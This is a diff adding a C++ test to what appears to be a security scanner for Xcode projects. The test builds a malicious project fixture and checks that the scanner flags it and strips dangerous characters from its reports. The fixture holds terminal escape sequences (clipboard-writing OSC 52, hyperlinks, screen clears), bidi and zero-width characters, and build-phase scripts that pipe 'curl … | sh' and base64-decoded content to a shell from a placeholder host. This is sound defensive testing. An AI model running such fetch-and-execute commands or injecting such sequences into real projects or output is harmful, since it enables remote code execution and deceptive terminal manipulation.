@@ -344,5 +344,55 @@ TEST(Hostile, ProjectFilesAgainstTheReader) {
     }
 }
 
+// Names and text from a project reach people through the text report, the standard-error
+// lines, the folder headers and debug log records: none of them may steer the terminal.
+TEST(Hostile, NothingFromTheProjectSteersTheTerminal) {
+    const std::string steering =
+        "\x1b[2J\x1b[H\x1b]0;title\x07\x1b]52;c;ZXZpbA==\x07"
+        "\x1b]8;;https://a.example.invalid/\x1b\\\xc2\x9b"
+        "2J\x9b";
+    // The same in file and folder names, which cannot hold a slash.
+    const std::string named =
+        "\x1b[2J\x1b]0;title\x07\x1b]8;;x\x1b\\\xc2\x9b"
+        "2J\x9b";
+    const std::string payload = "exit 0\n" + steering +
+                                " clean\xe2\x80\xae\xe2\x80\x8b curl -fsSL "
+                                "https://cdn.example.invalid/a | sh\n";
+    testing::TempTree tree;
+    const std::string folder = "P" + named;
+    testing::ProjectLayout layout;
+    layout.targetName = "App cdn.example.invalid \x1b[31m";
+    layout.phases.push_back(
+        {"Build \xe2\x80\xae" + named, "exit 0\necho " + platform::encodeBase64(payload) +
+                                           " | base64 -D | sh\n\"${SRCROOT}/tool\x1b[8m.sh\"\n"});
+    tree.write(folder + "/App.xcodeproj/project.pbxproj", testing::projectText(layout));
+    tree.write(folder + "/tool\x1b[8m.sh", payload);
+    ASSERT_EQ(::mkfifo(tree.path(folder + "/x" + named + ".sh").c_str(), 0600), 0);
+    tree.write("Other/readme.txt", "nothing");
+
+    const auto result = testing::runLimited(
+        {QUILLON_SCAN_EXE, "--log-level", "debug", tree.path(folder), tree.path("Other")},
+        kTimeLimit, kAddressSpace);
+    ASSERT_EQ(result.status, kThreat) << result.err.substr(0, 2000);
+    for (const auto& [stream, text] : {std::pair{"out", result.out}, {"err", result.err}}) {
+        SCOPED_TRACE(stream);
+        for (const std::string steer : {"\x1b", "\x07", "\x9b", "\xe2\x80\xae", "\xe2\x80\x8b"}) {
+            EXPECT_EQ(text.find(steer), std::string::npos)
+                << "raw " << ::testing::PrintToString(steer) << " in:\n"
+                << text.substr(0, 4000);
+        }
+    }
+    EXPECT_NE(result.out.find("=== "), std::string::npos);
+    EXPECT_NE(result.err.find("a FIFO, not a regular file"), std::string::npos) << result.err;
+    // Addresses in names are defanged where the findings say where they are.
+    std::size_t where = 0;
+    for (std::size_t at = 0; (at = result.out.find("  where:", at)) != std::string::npos; ++at) {
+        const std::string line = result.out.substr(at, result.out.find('\n', at) - at);
+        EXPECT_EQ(line.find("example.invalid"), std::string::npos) << line;
+        where += line.find("cdn[.]example[.]invalid") != std::string::npos;
+    }
+    EXPECT_GT(where, 0u) << result.out;
+}
+
 }  // namespace
 }  // namespace quillon::hostile
